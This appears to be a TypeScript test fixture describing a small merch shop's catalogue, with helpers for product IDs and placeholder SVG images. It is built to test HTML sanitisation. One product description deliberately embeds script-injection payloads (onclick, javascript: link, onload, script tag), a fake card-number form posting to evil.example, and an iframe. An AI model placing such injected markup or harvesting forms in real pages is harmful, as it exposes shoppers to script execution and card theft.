/** The local shop's catalogue, in a compact form that the resolvers expand into the API's shapes. */
export interface FixtureImage {
  readonly label: string;
  readonly color: string;
  readonly alt: string | null;
}

export interface FixtureVariant {
  readonly title: string;
  readonly price: string;
  readonly compareAt?: string;
  /** null: the shop does not track the quantity. */
  readonly quantity: number | null;
  /** Index into the product's images; none means the variant has no image. */
  readonly image?: number;
  readonly sku?: string | null;
}

export interface FixtureProduct {
  readonly id: number;
  readonly handle: string;
  readonly title: string;
  readonly vendor: string;
  readonly productType: string;
  readonly currency: string;
  readonly collections: readonly string[];
  readonly images: readonly FixtureImage[];
  readonly options: readonly { readonly name: string; readonly values: readonly string[] }[];
  readonly variants: readonly FixtureVariant[];
  readonly description: string;
  readonly descriptionHtml: string;
  readonly recommendations: readonly number[];
}

/** Text of the page global that the unsafe description tries to set; tests check it stays unset. */
export const UNSAFE_MARKER = '__descriptionScriptRan';

const hoodieHtml = [
  '<h2>Midnight Tour 2022</h2>',
  '<p>Heavyweight cotton hoodie from the <strong>Midnight</strong> tour, printed front and back.</p>',
  '<h3>Care</h3><ul><li>Wash cold</li><li>Do not tumble dry</li></ul>',
  `<p><a href="https://example.com/size-guide" onclick="window.${UNSAFE_MARKER}='onclick'">Size guide</a>`,
  ` <a href="javascript:window.${UNSAFE_MARKER}='href'">Track order</a></p>`,
  `<img src="/storefront-images/midnight-tour-hoodie-2.svg" alt="Back print" width="120" onload="window.${UNSAFE_MARKER}='onload'">`,
  `<script>window.${UNSAFE_MARKER}='script'</script>`,
  '<form action="https://evil.example/steal"><input name="card" placeholder="Card number"><button>Pay now</button></form>',
  '<iframe src="https://evil.example/frame" title="frame"></iframe>',
].join('');

export const FIXTURE_PRODUCTS: readonly FixtureProduct[] = [
  {
    id: 1001,
    handle: 'midnight-tour-hoodie',
    title: 'Midnight Tour Hoodie',
    vendor: 'kiro vanta',
    productType: 'Hoodies',
    currency: 'USD',
    collections: ['Tour Merch'],
    images: [
      { label: 'Hoodie Black', color: '#1d1d1f', alt: 'Black hoodie' },
      { label: 'Hoodie Sand', color: '#c8b18b', alt: null },
      { label: 'Back Print', color: '#3b4a6b', alt: 'Back print' },
    ],
    options: [
      { name: 'Color', values: ['Black', 'Sand'] },
      { name: 'Size', values: ['S', 'M', 'L'] },
    ],
    variants: [
      { title: 'Black / S', price: '49.00', compareAt: '59.00', quantity: 5, image: 0 },
      { title: 'Black / M', price: '49.00', compareAt: '59.00', quantity: 3, image: 0 },
      { title: 'Black / L', price: '49.00', quantity: 1, image: 0 },
      { title: 'Sand / S', price: '45.50', quantity: 2, image: 1 },
      { title: 'Sand / M', price: '45.50', quantity: 4, image: 1, sku: null },
      { title: 'Sand / L', price: '45.50', quantity: 0, image: 1 },
    ],
    description: 'Heavyweight cotton hoodie from the Midnight tour, printed front and back.',
    descriptionHtml: hoodieHtml,
    recommendations: [1002, 1003, 1004],
  },
  {
    id: 1002,
    handle: 'signed-vinyl-lp',
    title: 'Signed Vinyl LP',
    vendor: 'kiro vanta',
    productType: 'Music',
    currency: 'EUR',
    collections: ['Music'],
    images: [{ label: 'Vinyl LP', color: '#7a2e3a', alt: 'Vinyl record' }],
    options: [{ name: 'Title', values: ['Default Title'] }],
    variants: [{ title: 'Default Title', price: '29.00', quantity: 10, image: 0 }],
    description: 'The debut album on 180 g vinyl, signed.',
    descriptionHtml: '<p>The debut album on <em>180 g vinyl</em>, signed.</p>',
    recommendations: [1001, 1004],
  },
  {
    id: 1003,
    handle: 'lyric-poster',
    title: 'Lyric Poster',
    vendor: 'kiro vanta',
    productType: 'Posters',
    currency: 'USD',
    collections: [],
    images: [],
    options: [{ name: 'Size', values: ['A3', 'A2'] }],
    variants: [
      { title: 'A3', price: '15.00', quantity: 20 },
      { title: 'A2', price: '22.50', quantity: null },
    ],
    description: 'Hand-lettered lyrics on matte paper.',
    descriptionHtml: '<p>Hand-lettered lyrics on matte paper.</p>',
    recommendations: [1001, 1002],
  },
  {
    id: 1004,
    handle: 'festival-cap',
    title: 'Festival Cap',
    vendor: 'kiro vanta',
    productType: 'Caps',
    currency: 'USD',
    collections: ['Tour Merch'],
    images: [{ label: 'Cap', color: '#2f6b4f', alt: 'Green cap' }],
    options: [{ name: 'Title', values: ['Default Title'] }],
    variants: [{ title: 'Default Title', price: '25.00', quantity: 0, image: 0 }],
    description: 'Embroidered cap. Sold out.',
    descriptionHtml: '<p>Embroidered cap. <strong>Sold out.</strong></p>',
    recommendations: [1001],
  },
];

export function productGid(id: number): string {
  return `gid://shopify/Product/${id}`;
}

export function imageFileName(product: FixtureProduct, index: number): string {
  return `${product.handle}-${index + 1}.svg`;
}

const escapeXml = (text: string) => text.replace(/[<>&"]/g, (c) => `&#${c.charCodeAt(0)};`);

/** A placeholder picture for one product image, drawn as SVG so the shop needs no binary files. */
export function imageSvg(image: FixtureImage): string {
  return [
    '<svg xmlns="http://www.w3.org/2000/svg" width="800" height="800" viewBox="0 0 800 800">',
    `<rect width="800" height="800" fill="${escapeXml(image.color)}"/>`,
    '<circle cx="400" cy="340" r="180" fill="rgba(255,255,255,0.18)"/>',
    `<text x="400" y="640" font-family="sans-serif" font-size="56" fill="#fff" text-anchor="middle">${escapeXml(image.label)}</text>`,
    '</svg>',
  ].join('');
}
